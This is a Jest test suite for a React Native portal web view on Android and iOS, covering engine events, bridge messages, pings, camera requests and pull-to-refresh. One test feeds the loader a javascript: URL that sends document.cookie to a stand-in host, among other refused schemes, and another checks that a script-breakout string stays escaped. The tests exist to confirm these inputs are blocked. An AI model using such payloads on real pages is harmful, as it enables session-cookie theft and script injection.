/*
 * Runs the native portal web view against a mocked engine, first through a suite shared by Android
 * and iOS, then through the behaviour that differs between them. A test mounts the component with
 * fake hooks, plays an engine event by calling the matching handler prop, and checks either the
 * hooks or the engine's injectJavaScript, goBack and reload mocks. Message parsing and certificate
 * detection are mocked, so a test sets what a message or error means before it fires the event.
 * Both mocks are shared by the whole module and go back to null before a test starts, while the
 * token counter keeps rising.
 */
import { act, render } from '@testing-library/react-native';
import React from 'react';
import { RefreshControl } from 'react-native';

import {
  currentWebView,
  mountCount,
  resetMockWebViews,
} from '../../jest/mocks/react-native-webview';
import { bridgeScriptFor, parseBridgeMessage } from './bridge';
import { certificateChallenge } from './certificateErrors';
import { nativeEngineProps, type EngineOs } from './engineProps';
import { NativePortalWebView } from './PortalWebView.native';
import { RefreshController } from './RefreshController';
import type { PortalWebViewProps } from './types';
import { createWebViewSettings } from './webViewSettings';
import { fakeHooks, type FakeHooks } from './testing/fakeHooks';

/** How long Android's stop waits for a late load event before it reports the load stopped. */
const ANDROID_STOP_SETTLE_MS = 100;

/**
 * Jest hoists the mock factories above the imports and lets them touch outer variables only when
 * the name starts with "mock". The counter is never reset, so right after a mount
 * `token-${mockTokens}` is the token of the view just created.
 */
let mockTokens = 0;
jest.mock('./bridgeToken', () => ({ createBridgeToken: () => `token-${++mockTokens}` }));
// Delivery from a parsed event to its hook stays real, so the mapping tests run the actual
// dispatch. The fake script text carries the token, which lets a test follow one token from the
// session into the engine props.
jest.mock('./bridge', () => ({
  deliverBridgeEvent: jest.requireActual('./bridge').deliverBridgeEvent,
  bridgeScriptFor: jest.fn((token: string) => `/* bridge ${token} */`),
  parseBridgeMessage: jest.fn(() => null),
  // The real sender check over the mocked parse.
  acceptBridgeMessage: (data: unknown, token: string, sender: object, trust: object) => {
    // Looked up at call time, so this is the same jest.fn the tests program; the factory itself
    // cannot use the file's imports.
    const event = jest.requireMock('./bridge').parseBridgeMessage(data, token);
    const { bridgeSenderAllowed } = jest.requireActual('../../trust/bridgeSender');
    // A null parse stops here, because the sender check needs the kind of a parsed event.
    return event && bridgeSenderAllowed(event.kind, sender, trust) ? event : null;
  },
}));
// Null means an ordinary failure, so onServerTrust is not asked unless a test returns a challenge.
jest.mock('./certificateErrors', () => ({ certificateChallenge: jest.fn(() => null) }));
// cacheEnabled serves as a marker: finding it on the engine shows that these props were spread
// onto the WebView.
jest.mock('./engineProps', () => ({ nativeEngineProps: jest.fn(() => ({ cacheEnabled: true })) }));

const PORTAL = 'https://karvelo.com/';
const TRUSTED_HOSTS = {
  portalHost: 'karvelo.com',
  secondaryHost: 'karvelo.in',
  gatewayDomain: 'razorpay.com',
};

/**
 * Settings and refresh controller are made once per mount and reused by props(), so a rerender
 * changes nothing but the hooks passed in as extra. New settings would make the component compute
 * its engine props again.
 */
function mount(os: EngineOs, overrides: Partial<FakeHooks> = {}) {
  const h = { ...fakeHooks(), ...overrides };
  const refreshAction = jest.fn(async () => undefined);
  const refreshController = new RefreshController(refreshAction);
  const settings = createWebViewSettings();
  const props = (extra: Partial<FakeHooks> = {}): PortalWebViewProps => ({
    ...h,
    ...extra,
    settings,
    initialUrl: PORTAL,
    refreshController,
    trustedHosts: TRUSTED_HOSTS,
  });
  const view = render(<NativePortalWebView os={os} {...props()} />);
  // Looks the engine up on every call, so handlers are those of the latest render. A test that
  // needs the engine after unmounting has to keep it beforehand.
  const engine = () => currentWebView()!;
  // act flushes the state updates the handler causes, so assertions can follow directly. The
  // handler's result isn't used by the callers; tests that need an answer call the prop
  // themselves.
  const fire = (name: string, payload: unknown) => act(() => engine().props[name](payload));
  return { h, view, engine, fire, refreshController, refreshAction, settings, props };
}

/**
 * Takes the controller from the first creation report, so it throws if onCreated has not been
 * called yet.
 */
const controllerOf = (h: FakeHooks) => h.onCreated.mock.calls[0][0];

// mockReset also drops queued once-values that a failed test may have left behind, which is why
// the null default is set again. bridgeScriptFor is merely cleared, since it must keep producing
// its script text.
beforeEach(() => {
  resetMockWebViews();
  jest.mocked(parseBridgeMessage).mockReset().mockReturnValue(null);
  jest.mocked(bridgeScriptFor).mockClear();
  jest.mocked(certificateChallenge).mockReset().mockReturnValue(null);
});

// Runs the whole block once per platform; where the expected value differs, it is computed from
// os.
describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
  describe('creation and controller', () => {
    it('loads the initial URL with every origin let through, and reports creation once', () => {
      const { h, engine, view, props, settings } = mount(os);
      expect(engine().props.source).toEqual({ uri: PORTAL });
      expect(engine().props.originWhitelist).toEqual(['*']);
      expect(engine().props.cacheEnabled).toBe(true);
      // The bridge is made once, for this web view's own token and the trusted hosts; only
      // Android's photo fields wait for the camera permission.
      const token = `token-${mockTokens}`;
      expect(bridgeScriptFor).toHaveBeenCalledWith(token, TRUSTED_HOSTS, {
        askCamera: os === 'android',
        platform: os,
        pushAvailable: false,
      });
      // This mock keeps its calls from earlier tests, so the token inside the script is what ties
      // the assertion to the present mount.
      expect(nativeEngineProps).toHaveBeenCalledWith(settings, os, `/* bridge ${token} */`);
      // A new hook function must neither mount a second engine nor report creation again. Session,
      // script and source live in state, so they outlast the rerender.
      view.rerender(<NativePortalWebView os={os} {...props({ onLoadStart: jest.fn() })} />);
      expect(mountCount).toBe(1);
      expect(h.onCreated).toHaveBeenCalledTimes(1);
    });

    it('sends events to the hooks of the latest render', () => {
      const { fire, view, props, h } = mount(os);
      const onLoadStart = jest.fn();
      // A layout effect passes the new hooks to the session after the render. The engine keeps
      // calling the session's own handler, which must now reach the replacement and leave the
      // first mock untouched.
      view.rerender(<NativePortalWebView os={os} {...props({ onLoadStart })} />);
      fire('onLoadStart', { nativeEvent: { url: PORTAL + 'a', loading: true } });
      expect(onLoadStart).toHaveBeenCalledWith(PORTAL + 'a');
      expect(h.onLoadStart).not.toHaveBeenCalled();
    });

    it('can go back as the engine last said, and drives go-back, reload and load-URL', async () => {
      const { h, fire, engine } = mount(os);
      const controller = controllerOf(h);
      // No is the answer until the engine has reported a navigation state; afterwards the
      // controller repeats the flag of the last report.
      await expect(controller.canGoBack()).resolves.toBe(false);
      fire('onNavigationStateChange', { url: PORTAL + 'b', canGoBack: true });
      await expect(controller.canGoBack()).resolves.toBe(true);
      await controller.goBack();
      await controller.reload();
      // Both kinds of quotes, an ampersand and a closing script tag would each spoil a URL pasted
      // carelessly into script text.
      const tricky = 'https://karvelo.com/q?a="1"&b=\'2\'</script>';
      await controller.loadUrl({ url: tricky });
      expect(engine().goBack).toHaveBeenCalledTimes(1);
      expect(engine().reload).toHaveBeenCalledTimes(1);
      const script: string = engine().injectJavaScript.mock.calls[0][0];
      const assigned: string[] = [];
      new Function('window', script)({
        location: {
          set href(v: string) {
            assigned.push(v);
          },
        },
      });
      expect(assigned).toEqual([tricky]);
    });

    // The scheme has to decide. The first URL ends in text that looks like the portal's payment
    // page, and the second varies the case, so searching the string for a host or a lowercase
    // prefix would not be enough.
    it.each([
      'javascript:fetch("//evil.example/?"+document.cookie)//karvelo.com/payment',
      'JavaScript:alert(1)',
      'data:text/html,<h1>bank</h1>',
      'blob:https://karvelo.com/0b7e',
      'file:///sdcard/checkout.html',
      'about:blank#payment',
    ])('loads only web URLs: refuses %j and touches no page', async (url) => {
      const { h, engine } = mount(os);
      await expect(controllerOf(h).loadUrl({ url })).rejects.toThrow(/Only web pages/);
      expect(engine().injectJavaScript).not.toHaveBeenCalled();
    });

    it('once destroyed, its controller answers no and ignores the rest, and late events drop', async () => {
      const { h, fire, engine, view } = mount(os);
      const controller = controllerOf(h);
      fire('onNavigationStateChange', { canGoBack: true });
      // Kept before unmounting because its props still hold the handlers that a late engine event
      // would call.
      const stale = engine();
      view.unmount();
      await expect(controller.canGoBack()).resolves.toBe(false);
      await controller.goBack();
      await controller.reload();
      // After destruction a web URL resolves quietly instead of rejecting, so callers that outlive
      // the view need no special handling.
      await controller.loadUrl({ url: PORTAL });
      expect(stale.goBack).not.toHaveBeenCalled();
      expect(stale.reload).not.toHaveBeenCalled();
      expect(stale.injectJavaScript).not.toHaveBeenCalled();
      stale.props.onLoadStart({ nativeEvent: { url: PORTAL, loading: true } });
      stale.props.onError({ nativeEvent: { url: PORTAL, description: 'x' } });
      expect(h.onLoadStart).not.toHaveBeenCalled();
      expect(h.onLoadError).not.toHaveBeenCalled();
    });
  });

  describe('event mapping', () => {
    it('load start reports the URL', () => {
      const { h, fire } = mount(os);
      fire('onLoadStart', { nativeEvent: { url: PORTAL + 'flats', loading: true } });
      expect(h.onLoadStart).toHaveBeenCalledWith(PORTAL + 'flats');
    });

    it('a finished load reports a load stop with its URL', () => {
      jest.useFakeTimers();
      try {
        const { h, fire } = mount(os);
        fire('onLoad', { nativeEvent: { url: PORTAL + 'done' } });
        // Android holds the stop for this long, while iOS has already reported it. Advancing the
        // clock serves both, and the count of one shows that the timer adds no second report.
        act(() => jest.advanceTimersByTime(ANDROID_STOP_SETTLE_MS));
        expect(h.onLoadStop).toHaveBeenCalledWith(PORTAL + 'done');
        expect(h.onLoadStop).toHaveBeenCalledTimes(1);
      } finally {
        // Restored even when an assertion fails, because later tests in this block wait on the
        // real clock.
        jest.useRealTimers();
      }
    });

    it('a main-document failure is a main-frame load error and keeps the library overlay away', () => {
      const { h, fire } = mount(os);
      const preventDefault = jest.fn();
      fire('onError', {
        nativeEvent: { url: PORTAL + 'x', code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' },
        preventDefault,
      });
      expect(h.onLoadError).toHaveBeenCalledWith(
        { url: PORTAL + 'x', isForMainFrame: true },
        { description: 'net::ERR_NAME_NOT_RESOLVED', code: -2 },
      );
      expect(preventDefault).toHaveBeenCalled();
      expect(h.onServerTrust).not.toHaveBeenCalled();
    });

    // An error code has meaning only within its domain, so the two must arrive in the same error
    // object.
    it("hands on the engine's error domain with its code (iOS)", () => {
      const { h, fire } = mount(os);
      fire('onError', {
        nativeEvent: {
          url: PORTAL,
          code: -1009,
          domain: 'NSURLErrorDomain',
          description: 'The Internet connection appears to be offline.',
        },
      });
      expect(h.onLoadError).toHaveBeenCalledWith(
        { url: PORTAL, isForMainFrame: true },
        {
          description: 'The Internet connection appears to be offline.',
          code: -1009,
          domain: 'NSURLErrorDomain',
        },
      );
    });

    it('a certificate failure of the main document asks server trust, then reports the load error', () => {
      const { h, fire } = mount(os);
      const challenge = { host: 'karvelo.com', error: 'expired' };
      jest.mocked(certificateChallenge).mockReturnValueOnce(challenge);
      const order: string[] = [];
      // The comma expression records the call and then returns the hook's answer. Even with
      // "cancel" the load error must follow, and it must come second.
      h.onServerTrust.mockImplementation(() => (order.push('trust'), 'cancel'));
      h.onLoadError.mockImplementation(() => void order.push('error'));
      fire('onError', { nativeEvent: { url: PORTAL, code: 1, description: 'SSL error: expired' } });
      expect(certificateChallenge).toHaveBeenCalledWith('SSL error: expired', 1, PORTAL, os);
      expect(h.onServerTrust).toHaveBeenCalledWith(challenge);
      expect(order).toEqual(['trust', 'error']);
    });

    it('an HTTP error status of the main document goes to the HTTP-error hook only', () => {
      const { h, fire } = mount(os);
      fire('onHttpError', {
        nativeEvent: { url: PORTAL + 'gone', statusCode: 404, description: 'Not Found' },
      });
      // A server that answers with 404 did not fail to load. The hook gets the URL and status, and
      // the engine's description is left out.
      expect(h.onHttpError).toHaveBeenCalledWith({ url: PORTAL + 'gone' }, { statusCode: 404 });
      expect(h.onLoadError).not.toHaveBeenCalled();
    });

    // Rows give the title, the parsed message, the hook and its exact arguments. A resourceError
    // turns into a load error with isForMainFrame false; the 3e7-byte download has no base64, and
    // the hook still hears of it with name, type and size. "as const" keeps the hook names literal
    // so that h[hook] type-checks.
    it.each([
      [
        'console',
        { kind: 'console', message: 'Payment Success', level: 'log' },
        'onConsoleMessage',
        [{ message: 'Payment Success', level: 'log' }],
      ],
      [
        'httpError',
        { kind: 'httpError', url: PORTAL + 'api', statusCode: 500 },
        'onHttpError',
        [{ url: PORTAL + 'api' }, { statusCode: 500 }],
      ],
      [
        'resourceError',
        { kind: 'resourceError', url: PORTAL + 'a.png', description: 'img' },
        'onLoadError',
        [{ url: PORTAL + 'a.png', isForMainFrame: false }, { description: 'img' }],
      ],
      [
        'download',
        { kind: 'download', name: 'r.txt', type: 'text/plain', size: 3, base64: 'YWJj' },
        'onPageFile',
        [{ name: 'r.txt', type: 'text/plain', size: 3, base64: 'YWJj' }],
      ],
      [
        'download',
        { kind: 'download', name: 'big.mp4', type: 'video/mp4', size: 3e7 },
        'onPageFile',
        [{ name: 'big.mp4', type: 'video/mp4', size: 3e7 }],
      ],
    ] as const)('a bridge %s message goes to its hook', (_kind, message, hook, args) => {
      const { h, fire } = mount(os);
      jest.mocked(parseBridgeMessage).mockReturnValueOnce(message as never);
      fire('onMessage', { nativeEvent: { url: PORTAL, data: '{"any":"thing"}' } });
      // The raw text is arbitrary because parsing is mocked; what counts is that it reaches the
      // parser unchanged, together with this view's own token.
      expect(parseBridgeMessage).toHaveBeenCalledWith('{"any":"thing"}', `token-${mockTokens}`);
      expect(h[hook]).toHaveBeenCalledWith(...args);
    });

    describe('the ping', () => {
      // Installed before the mount, so the timeout of a ping runs on the fake clock.
      beforeEach(() => jest.useFakeTimers());
      afterEach(() => jest.useRealTimers());

      // Reads the id out of the last injected script, the digits between the brackets of the ping
      // call. It throws when no such script was injected, which fails the test at that point.
      const pingId = (engine: { injectJavaScript: jest.Mock }) =>
        Number(/__karveloPing\((\d+)\)/.exec(engine.injectJavaScript.mock.calls.at(-1)[0])![1]);

      it('is answered true when the page posts its pong in time', async () => {
        const { h, fire, engine } = mount(os);
        const answer = h.onCreated.mock.calls[0][0].ping(1000);
        // The clock is not advanced in this test, so true can come only from the pong.
        jest.mocked(parseBridgeMessage).mockReturnValueOnce({
          kind: 'pong',
          id: pingId(engine()),
        } as never);
        fire('onMessage', { nativeEvent: { url: PORTAL, data: 'pong' } });
        await expect(answer).resolves.toBe(true);
      });

      it('is answered false after the time when the page is dead, or answers another ping', async () => {
        const { h, fire, engine } = mount(os);
        const answer = h.onCreated.mock.calls[0][0].ping(1000);
        // An id one higher belongs to another ping and must not count as the answer to this one.
        jest.mocked(parseBridgeMessage).mockReturnValueOnce({
          kind: 'pong',
          id: pingId(engine()) + 1,
        } as never);
        fire('onMessage', { nativeEvent: { url: PORTAL, data: 'pong' } });
        act(() => jest.advanceTimersByTime(999));
        let settled = false;
        void answer.then(() => (settled = true));
        // Lets queued promise callbacks run first; without it settled would still be false even if
        // the answer had already come after 999 ms. The one millisecond added next completes the
        // 1000.
        await Promise.resolve();
        expect(settled).toBe(false);
        act(() => jest.advanceTimersByTime(1));
        await expect(answer).resolves.toBe(false);
      });

      it('is answered false at once when the web view is gone', async () => {
        const { h, view } = mount(os);
        const controller = h.onCreated.mock.calls[0][0];
        const pending = controller.ping(1000);
        view.unmount();
        // Time stands still here, so the pending ping has to be settled by the unmount itself and
        // not by its timeout.
        await expect(pending).resolves.toBe(false);
        await expect(controller.ping(1000)).resolves.toBe(false);
      });
    });

    it('a camera request taps the field again only once the camera may be used', async () => {
      const { h, fire, engine } = mount(os);
      // The first request is refused and the second granted, so the same message must inject
      // nothing the first time and the tap script the second time.
      h.onCameraRequest.mockResolvedValueOnce(false).mockResolvedValueOnce(true);
      jest.mocked(parseBridgeMessage).mockReturnValue({ kind: 'camera' } as never);
      fire('onMessage', { nativeEvent: { url: PORTAL, data: 'camera' } });
      // An empty async act gives the hook's promise time to settle before the engine is checked.
      await act(async () => undefined);
      expect(engine().injectJavaScript).not.toHaveBeenCalled();
      fire('onMessage', { nativeEvent: { url: PORTAL, data: 'camera' } });
      await act(async () => undefined);
      expect(engine().injectJavaScript).toHaveBeenCalledWith(
        expect.stringContaining('__karveloCameraReady()'),
      );
    });

    it('a page API call reaches the page hook with the sender the engine reports, and its reply the page', () => {
      const { h, fire, engine, view } = mount(os);
      const call = { id: 7, method: 'notifications.getPermission', args: {} };
      jest.mocked(parseBridgeMessage).mockReturnValue({ kind: 'app', call } as never);
      fire('onMessage', { nativeEvent: { data: 'app', url: 'https://karvelo.com' } });
      expect(h.onPageCall).toHaveBeenCalledWith({
        call,
        senderUrl: 'https://karvelo.com',
        reply: expect.any(Function),
      });
      const { reply } = h.onPageCall.mock.calls[0][0];
      // The reply is tied to its call by the id: call 7 yields a script that answers 7, with the
      // result written as JSON.
      act(() => reply({ ok: true, value: 'granted' }));
      expect(engine().injectJavaScript).toHaveBeenLastCalledWith(
        'window.__karveloAnswer && window.__karveloAnswer(7, {"ok":true,"value":"granted"}); true;',
      );
      // No sender reported, or a foreign one: refused by the sender check before the page hook.
      fire('onMessage', { nativeEvent: { data: 'app' } });
      fire('onMessage', { nativeEvent: { data: 'app', url: 'https://ads.example' } });
      expect(h.onPageCall).toHaveBeenCalledTimes(1);
      // The web view is gone: a late reply reaches nothing.
      const injected = engine().injectJavaScript;
      view.unmount();
      reply({ ok: true, value: 'denied' });
      expect(injected).toHaveBeenCalledTimes(1);
    });

    it('a page event is run in the page as script text that cannot break out', () => {
      const { h, engine } = mount(os);
      // The token tries to end the string and start a new statement. JSON writes its quotes as \",
      // so the whole text stays inside one string literal.
      act(() => controllerOf(h).sendPageEvent('tokenchange', { token: '"); alert(1); ("' }));
      expect(engine().injectJavaScript).toHaveBeenCalledWith(
        'window.__karveloEvent && window.__karveloEvent("tokenchange", {"token":"\\"); alert(1); (\\""}); true;',
      );
    });

    it('messages that are not ours are ignored', () => {
      const { h, fire } = mount(os);
      fire('onMessage', { nativeEvent: { url: PORTAL, data: 'hello from the page' } });
      for (const hook of ['onConsoleMessage', 'onHttpError', 'onLoadError'] as const) {
        expect(h[hook]).not.toHaveBeenCalled();
      }
    });

    it.each([
      ['allow', true],
      ['cancel', false],
    ] as const)('a navigation the policy answers %s is %s at once', (answer, expected) => {
      const { h, engine } = mount(os);
      // A done promise that never settles shows that the boolean comes from answer alone; the
      // engine needs it synchronously and cannot wait for the policy's further work.
      h.onNavigationDecision.mockReturnValueOnce({
        answer,
        done: new Promise(() => undefined),
      } as never);
      const result = engine().props.onShouldStartLoadWithRequest({
        url: PORTAL + 'next',
        isTopFrame: true,
      });
      expect(result).toBe(expected);
      expect(h.onNavigationDecision).toHaveBeenCalledWith({
        url: PORTAL + 'next',
        isTopFrame: true,
      });
    });

    // Only a real boolean is passed on. A missing flag stays missing and the string "no" is
    // dropped, so the policy can tell "not the top frame" from "unknown".
    it.each([
      [{ isTopFrame: false }, { isTopFrame: false }],
      [{}, {}],
      [{ isTopFrame: 'no' }, {}],
    ])('passes the engine’s frame flag %j on as %j', (flag, passed) => {
      const { h, engine } = mount(os);
      engine().props.onShouldStartLoadWithRequest({ url: PORTAL, ...flag });
      expect(h.onNavigationDecision).toHaveBeenCalledWith({ url: PORTAL, ...passed });
    });

    it('a new-window request goes to the new-window hook with this controller', () => {
      const { h, fire } = mount(os);
      fire('onOpenWindow', { nativeEvent: { targetUrl: 'https://rzp.io/l/abc' } });
      // The engine's targetUrl arrives as url, alongside the controller handed out at creation.
      expect(h.onNewWindow).toHaveBeenCalledWith(controllerOf(h), { url: 'https://rzp.io/l/abc' });
    });

    it('failed policy work never leaves a rejection unhandled', async () => {
      const unhandled = jest.fn();
      process.on('unhandledRejection', unhandled);
      try {
        const { h, engine, fire } = mount(os);
        // No await may come between making these rejected promises and firing the events, or Node
        // could report them before the component had a chance to handle them.
        h.onNavigationDecision.mockReturnValueOnce({
          answer: 'cancel',
          done: Promise.reject(new Error('no app')),
        } as never);
        h.onNewWindow.mockReturnValueOnce({
          handled: true,
          done: Promise.reject(new Error('load failed')),
        } as never);
        engine().props.onShouldStartLoadWithRequest({ url: 'upi://pay?pa=x' });
        fire('onOpenWindow', { nativeEvent: { targetUrl: 'https://x.example/' } });
        // Node raises unhandledRejection after the promise queue has drained, so the check waits
        // 10 ms of real time.
        await new Promise((resolve) => setTimeout(resolve, 10));
        expect(unhandled).not.toHaveBeenCalled();
      } finally {
        process.off('unhandledRejection', unhandled);
      }
    });
  });
});

describe('android specifics', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('a finish event followed by an error for the same load reports only the error', () => {
    const { h, fire } = mount('android');
    fire('onLoad', { nativeEvent: { url: PORTAL + 'bad' } });
    fire('onError', { nativeEvent: { url: PORTAL + 'bad', code: -2, description: 'net::ERR' } });
    // Twice the settle time passes, so a stop that was merely delayed, not cancelled by the error,
    // would show up here.
    act(() => jest.advanceTimersByTime(ANDROID_STOP_SETTLE_MS * 2));
    expect(h.onLoadStop).not.toHaveBeenCalled();
    expect(h.onLoadError).toHaveBeenCalledTimes(1);
  });

  it('a held load stop is reported before the next event, keeping the order', () => {
    const { h, fire } = mount('android');
    const order: string[] = [];
    h.onLoadStop.mockImplementation((url) => void order.push('stop ' + url));
    h.onLoadStart.mockImplementation((url) => void order.push('start ' + url));
    fire('onLoad', { nativeEvent: { url: 'A' } });
    fire('onLoadStart', { nativeEvent: { url: 'B', loading: true } });
    // The clock never moves in this test: the arrival of the start for B is what releases the held
    // stop for A.
    expect(order).toEqual(['stop A', 'start B']);
  });

  it('a history change without a page load (loading false) is not a load start', () => {
    const { h, fire } = mount('android');
    // Same document, new fragment: the loading flag, not the event's name, tells that no page is
    // being loaded.
    fire('onLoadStart', { nativeEvent: { url: PORTAL + '#tab2', loading: false } });
    expect(h.onLoadStart).not.toHaveBeenCalled();
  });

  it('a certificate failure of a sub-resource asks server trust and logs as a sub-resource error', () => {
    const { h, fire } = mount('android');
    const challenge = { host: 'cdn.example', error: 'untrusted' };
    jest.mocked(certificateChallenge).mockReturnValueOnce(challenge);
    fire('onLoadSubResourceError', {
      nativeEvent: {
        url: 'https://cdn.example/a.js',
        code: 3,
        description: 'SSL error: untrusted',
      },
    });
    expect(h.onServerTrust).toHaveBeenCalledWith(challenge);
    expect(h.onLoadError).toHaveBeenCalledWith(
      { url: 'https://cdn.example/a.js', isForMainFrame: false },
      { description: 'SSL error: untrusted', code: 3 },
    );
  });

  it('pull-to-refresh takes a pull only while the page is at its top, and stays until ended', async () => {
    const { view, fire, refreshController, refreshAction } = mount('android');
    // Found afresh on each call, because scrolling and refreshing render the control with new
    // props.
    const control = () => view.UNSAFE_getByType(RefreshControl);
    expect(control().props.enabled).toBe(true);
    // An offset of 420 means the page can still scroll up, so the pull belongs to the page; back
    // at 0 the control may take it.
    fire('onScroll', { nativeEvent: { contentOffset: { x: 0, y: 420 } } });
    expect(control().props.enabled).toBe(false);
    fire('onScroll', { nativeEvent: { contentOffset: { x: 0, y: 0 } } });
    expect(control().props.enabled).toBe(true);

    act(() => control().props.onRefresh());
    expect(refreshAction).toHaveBeenCalledTimes(1);
    expect(control().props.refreshing).toBe(true);
    // Awaited inside act so that the controller's change is rendered before the spinner is
    // checked.
    await act(() => refreshController.endRefreshing());
    expect(control().props.refreshing).toBe(false);
    // Scrolling and refreshing rendered the surrounding ScrollView again, yet the engine inside
    // must not have been mounted anew, as that would lose the page.
    expect(mountCount).toBe(1);
  });
});

describe('ios specifics', () => {
  it('uses the engine pull-to-refresh', () => {
    const { engine, view } = mount('ios');
    expect(engine().props.pullToRefreshEnabled).toBe(true);
    // The query variant returns null when nothing matches, where getByType would throw. A second
    // control would compete with the engine's own gesture.
    expect(view.UNSAFE_queryByType(RefreshControl)).toBeNull();
  });

  it('reports a load stop at once', () => {
    const { h, fire } = mount('ios');
    // No timer is advanced: iOS has no settle delay, unlike the held stop on Android.
    fire('onLoad', { nativeEvent: { url: PORTAL } });
    expect(h.onLoadStop).toHaveBeenCalledWith(PORTAL);
  });

  it('hands an attachment WebKit reports to the download hook', () => {
    const { h, fire } = mount('ios');
    fire('onFileDownload', { nativeEvent: { downloadUrl: PORTAL + 'receipt.pdf' } });
    expect(h.onDownload).toHaveBeenCalledWith({ url: PORTAL + 'receipt.pdf' });
  });
});

describe('downloads on android', () => {
  it("leaves http(s) downloads to the library's download manager", () => {
    const { engine } = mount('android');
    // The component adds this prop for iOS alone, so on Android it must be absent, not a handler
    // that does nothing.
    expect(engine().props.onFileDownload).toBeUndefined();
  });
});
